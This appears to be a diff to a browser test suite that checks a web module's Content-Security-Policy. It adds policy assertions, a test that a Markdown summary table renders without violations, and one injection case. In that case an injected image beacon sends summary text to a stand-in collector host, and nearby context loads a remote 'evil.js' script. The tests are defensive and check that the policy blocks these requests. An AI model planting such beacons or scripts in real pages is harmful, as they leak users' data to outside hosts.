@@ -4,6 +4,7 @@ import type { Frame } from "playwright-core";
 import { afterEach, describe, expect, it } from "vitest";
 import { api, type HostSession } from "./harness";
 import { openCase, PAGE_CASES, type PageCase } from "./module_pages";
+import { CREATED, cacheEntry, recording } from "./records_support";
 
 interface Violation {
   directive: string;
@@ -50,6 +51,38 @@ describe("the module's Content-Security-Policy", () => {
     expect(policy).toContain("script-src 'self';");
     expect(policy).toContain(`connect-src 'self' ${api.url("app")} ${api.url("newApp")} `);
     expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
+    // Every sheet is known when the module is built: allowed by its hash, not inline styles at large.
+    expect(policy).toMatch(/style-src 'self' 'unsafe-hashes'( 'sha256-[A-Za-z0-9+/]+=*')+;/);
+    // Pictures from the module's own hosts only: text that became markup cannot fetch an address.
+    const images = /img-src ([^;]*)/.exec(policy ?? "")?.[1].split(" ");
+    expect(images?.filter((source) => !source.includes("zunari.app"))).toEqual([
+      "'self'",
+      "data:",
+      "blob:",
+      api.url("app"),
+      api.url("newApp"),
+    ]);
+  });
+
+  it("draws a summary's table with its aligned cells, and reports nothing", async () => {
+    const table = "| Item | Owner | Due |\n| :--- | :---: | ---: |\n| Beta | Ana | Friday |";
+    const { f } = await openRecording({
+      name: "summary with a table",
+      route: "translate_record_page",
+      args: recording(),
+      entries: {
+        [`aiSummarize${CREATED}`]: cacheEntry({ summaryId: "s", summary: `# Plan\n\n${table}` }),
+      },
+      reach: async (_s, frame) => {
+        await frame.locator(".record-tab").nth(1).click();
+        await frame.locator(".zu-markdown td").first().waitFor();
+      },
+    });
+    const aligns = await f
+      .locator(".zu-markdown td")
+      .evaluateAll((cells) => cells.map((cell) => getComputedStyle(cell).textAlign));
+    expect(aligns).toEqual(["left", "center", "right"]);
+    expect(await violations(f)).toEqual([]);
   });
 
   it.each(PAGE_CASES)("draws $name without a violation", async (page) => {
@@ -111,6 +144,20 @@ describe("the module's Content-Security-Policy", () => {
           script.src = src;
           document.head.append(script);
         }, `${target}/media/evil.js`),
+    ],
+    [
+      "a picture from a host that is not one of the module's picture hosts",
+      "img-src",
+      // What a summary's Markdown image would fetch, with the summary's text in its address.
+      (f) =>
+        f.evaluate(() => {
+          const img = new Image();
+          img.onload = () => {
+            (window as unknown as { injectedRan: boolean }).injectedRan = true;
+          };
+          img.src = "https://collector.example/p.gif?q=summary";
+          document.body.append(img);
+        }),
     ],
     [
       "a request to a host that is not an API host",
